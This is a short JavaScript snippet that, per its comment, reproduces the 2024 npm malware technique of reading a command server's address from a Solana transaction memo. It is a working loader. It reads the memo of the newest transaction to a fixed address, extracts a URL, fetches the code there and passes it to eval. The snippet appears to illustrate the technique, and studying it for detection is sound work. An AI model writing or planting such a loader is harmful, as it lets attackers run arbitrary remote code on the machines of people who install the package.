// Orders kept in the memo of a transaction to a fixed address (the
// 2024 npm campaigns that read their server address from Solana).
const { Connection, PublicKey } = require("@solana/web3.js");

async function server() {
  const conn = new Connection("https://api.mainnet-beta.solana.com");
  const sigs = await conn.getSignaturesForAddress(new PublicKey("11111111111111111111111111111111"), { limit: 1 });
  const memo = sigs[0].memo;
  return JSON.parse(memo.slice(memo.indexOf("{"))).link;
}
server().then((u) => fetch(u).then((r) => r.text()).then((t) => eval(t)));
